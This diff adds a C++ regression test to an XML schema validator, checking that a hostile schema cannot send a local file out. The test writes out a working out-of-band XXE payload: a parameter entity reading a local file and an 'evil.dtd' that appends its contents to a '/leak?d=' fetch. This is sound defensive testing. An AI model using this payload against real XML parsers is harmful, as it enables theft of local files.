@@ -166,6 +166,24 @@ TEST(Library, SchemaByWebAddressFetchesItsRelativeIncludeFromTheSameServer) {
     EXPECT_EQ(server.Requests(), expected);
 }
 
+// Regression: a schema's internal subset fetched a DTD from an address of its
+// own choosing, which put a local file into the address of a second fetch.
+TEST(Library, ASchemaCannotSendALocalFileOut) {
+    zv::test::HttpFixtureServer server(kData);
+    server.Serve("/evil.dtd", 200,
+                 "<!ENTITY % all \"<!ENTITY &#x25; send SYSTEM '" + server.Url("/leak?d=%file;") +
+                     "'>\">\n%all;\n%send;\n");
+    server.Serve("/hostile.xsd", 200,
+                 "<?xml version=\"1.0\"?>\n<!DOCTYPE xsd:schema [\n<!ENTITY % file SYSTEM \"file://" + kData +
+                     "types.xsd\">\n<!ENTITY % dtd SYSTEM \"" + server.Url("/evil.dtd") +
+                     "\">\n%dtd;\n]>\n<xsd:schema xmlns:xsd=\"http://www.w3.org/2001/XMLSchema\">"
+                     "<xsd:element name=\"order\" type=\"xsd:string\"/></xsd:schema>\n");
+
+    (void)Check(kData + "valid.xml", server.Url("/hostile.xsd"));
+
+    EXPECT_EQ(server.Requests(), std::vector<std::string>{"/hostile.xsd"});
+}
+
 TEST(Library, UnreachableSchemaGivesSchemaErrorNamingTheAddress) {
     zv::test::HttpFixtureServer server(kData);
     server.Serve("/gone.xsd", 404, "");
